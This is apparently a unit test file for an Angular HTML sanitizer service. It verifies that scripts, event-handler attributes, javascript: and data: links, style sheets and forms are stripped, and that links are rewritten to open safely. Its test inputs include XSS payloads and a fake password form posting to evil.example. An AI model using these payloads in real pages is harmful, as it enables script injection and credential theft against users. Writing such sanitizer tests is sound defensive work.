import { TestBed } from '@angular/core/testing';

import { HtmlSanitizerService } from './html-sanitizer.service';

describe('HtmlSanitizerService', () => {
  const sanitize = (markup: string | null | undefined): string => TestBed.inject(HtmlSanitizerService).sanitize(markup);

  it.each([
    ['a script element', 'a<script>alert(1)</script>b', 'ab'],
    ['an event-handler attribute', '<img src="x" onerror="alert(1)">', '<img src="x">'],
    ['a javascript: link', '<a href="javascript:alert(1)">go</a>', '<a>go</a>'],
    ['a data: link', '<a href="data:text/html,<b>x</b>">go</a>', '<a>go</a>'],
    ['a data: frame', '<iframe src="data:text/html,x"></iframe>', ''],
    ['a data: address that is not a picture on an img', '<img src="data:text/html;base64,PGI+">', '<img>'],
    ['a style sheet that would hide the page', 'a<style>body{display:none}</style>b', 'ab'],
    ['a style sheet inside a picture', '<svg><style>*{display:none}</style></svg>x', '<svg></svg>x'],
    ['an inline style', '<p style="position:fixed;inset:0">x</p>', '<p>x</p>'],
    [
      'a form that would post what is typed to another site',
      '<form action="https://evil.example/"><input type="password" name="p"><button>Sign in</button></form>',
      'Sign in',
    ],
    ['a text area and a select', '<textarea>t</textarea><select><option>o</option></select>', 'to'],
  ])('removes %s', (_case, markup, expected) => {
    expect(sanitize(markup)).toBe(expected);
  });

  it.each([
    ['ordinary markup with its class attribute', '<p class="lead">Hi <b>there</b><br></p>'],
    ['a data: picture', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
  ])('keeps %s', (_case, markup) => {
    expect(sanitize(markup)).toBe(markup);
  });

  // A tapped link of such markup would otherwise take the app's own page, or a studio's framed widget (or with
  // "_top" the studio's page around it), to its address; it opens in a new one that cannot reach back.
  it.each([
    ['an https link', '<a href="https://example.com/x">x</a>'],
    ['a link aimed at the page around the app', '<a href="https://example.com/x" target="_top">x</a>'],
    ['a link aimed at its own frame', '<a href="https://example.com/x" target="_self" rel="opener">x</a>'],
    ['a picture map link', '<map name="m"><area href="https://example.com/x" alt="x"></map>'],
    ['a link inside a drawing', '<svg><a href="https://example.com/x" target="_top"><text>x</text></a></svg>'],
    ['an older link inside a drawing', '<svg><a xlink:href="https://example.com/x"><text>x</text></a></svg>'],
  ])('keeps %s, opening it in a new window without a way back', (_case, markup) => {
    const holder = document.createElement('template');
    holder.innerHTML = sanitize(markup);
    const link = holder.content.querySelector('a, area');
    expect(link?.getAttribute('href') ?? link?.getAttribute('xlink:href')).toBe('https://example.com/x');
    expect(link?.getAttribute('target')).toBe('_blank');
    expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
  });

  it('leaves an anchor without an address as it is', () => {
    expect(sanitize('<a name="top">x</a>')).toBe('<a name="top">x</a>');
  });

  it('answers "" for none', () => {
    expect(sanitize(null)).toBe('');
    expect(sanitize(undefined)).toBe('');
  });
});
